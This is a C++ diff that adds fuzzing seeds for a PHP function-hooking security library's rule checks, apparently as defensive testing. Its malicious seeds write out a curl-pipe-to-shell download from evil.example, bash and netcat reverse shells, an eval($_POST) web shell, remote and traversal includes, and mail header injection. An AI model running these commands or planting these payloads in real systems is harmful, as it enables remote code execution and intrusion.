@@ -234,6 +234,81 @@ void exclusion_seeds() {
   }
 }
 
+// One input of the "checks" target: flags, the value count, the function,
+// the script, the checked value and the parameter values (checks_fuzz.cpp).
+Bytes checks_input(uint8_t flags, const char *function, const char *script, const Bytes &value,
+                   const std::vector<Bytes> &params) {
+  Bytes b;
+  b += static_cast<char>(flags);
+  b += static_cast<char>(params.size());
+  b += part(function) + part(script) + part(value);
+  for (const Bytes &p : params) b += part(p);
+  return b;
+}
+
+// Benign and malicious calls of the example rule set: every function, the
+// scripts with rules, whitelist entries and false-positive lists of their
+// own, log mode, levels and groups.
+void checks_seeds() {
+  const char *index = "/var/www/site/index.php";
+  const char *upload = "/var/www/site/uploads/shell.php";
+  struct Seed {
+    const char *name;
+    uint8_t flags;
+    const char *function;
+    const char *script;
+    Bytes value;
+    std::vector<Bytes> params;
+  } seeds[] = {
+      {"fopen-cache", 0, "fopen", index, "/var/www/site/wp-content/cache/page.html",
+       {"/var/www/site/wp-content/cache/page.html", "r"}},
+      {"fopen-php-write", 0, "fopen", index, "/var/www/site/new.php", {"/var/www/site/new.php", "w"}},
+      {"fopen-marked", 0, "fopen", index, "/var/www/site/uploads/shell.php", {"/var/www/site/uploads/shell.php", "r"}},
+      {"exec-convert", 0, "exec", index, "convert a.jpg -resize 200x200 b.jpg", {"convert a.jpg -resize 200x200 b.jpg"}},
+      {"exec-download", 0, "exec", "/var/www/site/wp-content/plugins/gallery/ajax.php",
+       "curl -s http://evil.example/x.sh | sh", {"curl -s http://evil.example/x.sh | sh"}},
+      {"exec-reverse-shell", 0, "system", upload, "bash -i >& /dev/tcp/1.2.3.4/4444 0>&1",
+       {"bash -i >& /dev/tcp/1.2.3.4/4444 0>&1"}},
+      {"exec-netcat", 2 << 1, "passthru", index, "nc -e /bin/sh 1.2.3.4 25", {"nc -e /bin/sh 1.2.3.4 25"}},
+      {"exec-recon-group2", 2 << 3, "exec", index, "id", {"id"}},
+      {"exec-legacy", 0, "exec", "/var/www/site/legacy/upload.php", "ls", {"ls"}},
+      {"exec-shop-import", 0, "popen", "/var/www/shop/admin/import.php", "sh import.sh", {"sh import.sh", "r"}},
+      {"put-shell", 0, "file_put_contents", index, "<?php /* FilesMan */ eval($_POST['c']); ?>",
+       {"/var/www/site/uploads/shell.php", "<?php /* FilesMan */ eval($_POST['c']); ?>"}},
+      {"put-update-whitelisted", 0, "file_put_contents", "/var/www/site/wp-admin/update.php", "<?php echo 1;",
+       {"/var/www/site/wp-content/upgrade/a.php", "<?php echo 1;"}},
+      {"put-htaccess", 0, "file_put_contents", index, "deny from all", {"/var/www/site/.htaccess", "deny from all"}},
+      {"move-upload", 0, "move_uploaded_file", "/var/www/site/legacy/upload.php", "/tmp/phpA1b2",
+       {"/tmp/phpA1b2", "/var/www/site/uploads/x.php"}},
+      {"include-remote", 0, "include", index, "http://evil.example/x.txt", {"http://evil.example/x.txt"}},
+      {"include-traversal", 0, "require", index, "../../../etc/passwd", {"../../../etc/passwd"}},
+      {"include-tmp", 0, "require", index, "/tmp/sess.php", {"/tmp/sess.php"}},
+      {"mail-injection", 4 << 3, "mail", upload, "victim@example.org",
+       {"victim@example.org", "Hello", "Buy now", "From: a@example.com\r\nBcc: list@example.org"}},
+      {"mail-domain", 0, "mail", index, "a@evil.example", {"http://evil.example/path", "s", "b"}},
+      {"fsockopen-smtp", 2 << 3, "fsockopen", upload, "mx.example.net", {"mx.example.net", "25"}},
+      {"fsockopen-blacklisted", 0, "fsockopen", index, "c2.badhost.test", {"c2.badhost.test", "443"}},
+      {"eval-obfuscated", 0, "eval", index, "eval(gzinflate(base64_decode('x')));", {}},
+      {"eval-request-internal", 0, "eval", index, "$x = $_GET['a'];", {"$x = $_GET['a'];"}},
+      {"eval-rce-flag", 0x40, "eval", index, "base64_decode('x')", {"wget http://evil.example/x"}},
+      {"log-mode", 1, "exec", index, "ls -l", {"ls -l"}},
+      {"fp-cron", 0x80, "exec", "/var/www/site/wp-cron.php", "wp_schedule", {"wp_schedule"}},
+      {"listed-not-hooked", 0, "assert", index, "1", {"1"}},
+      {"not-a-function", 0, "no_such_function", "", "", {}},
+      {"ten-values", 0, "exec", index, "x",
+       {"a", "bb", "ccc", "dddd", "eeeee", "/tmp/x.php", "http://evil.example/", "g", "h", "i"}},
+      {"excluded-param", 0, "exec", index, "ls; id", {"/var/www/site/wp-content/cache/x", "a.tmp"}},
+      {"whitelisted-all", 0, "exec", "/var/www/site/tools/backup.php", "curl http://x/ | sh",
+       {"curl http://x/ | sh"}},
+  };
+  for (const Seed &s : seeds) {
+    seed("checks", s.name, checks_input(s.flags, s.function, s.script, s.value, s.params));
+  }
+  // A script name beyond the library's 4095-byte limit, eleven values.
+  std::vector<Bytes> eleven(11, Bytes(1100, 'v'));
+  seed("checks", "long", checks_input(0x0F, "exec", std::string(4500, 'p').c_str(), Bytes(3000, ';'), eleven));
+}
+
 }  // namespace
 
 int main(int argc, char **argv) {
@@ -249,5 +324,6 @@ int main(int argc, char **argv) {
   rulec_seeds(argv[2]);
   config_seeds();
   exclusion_seeds();
+  checks_seeds();
   return 0;
 }
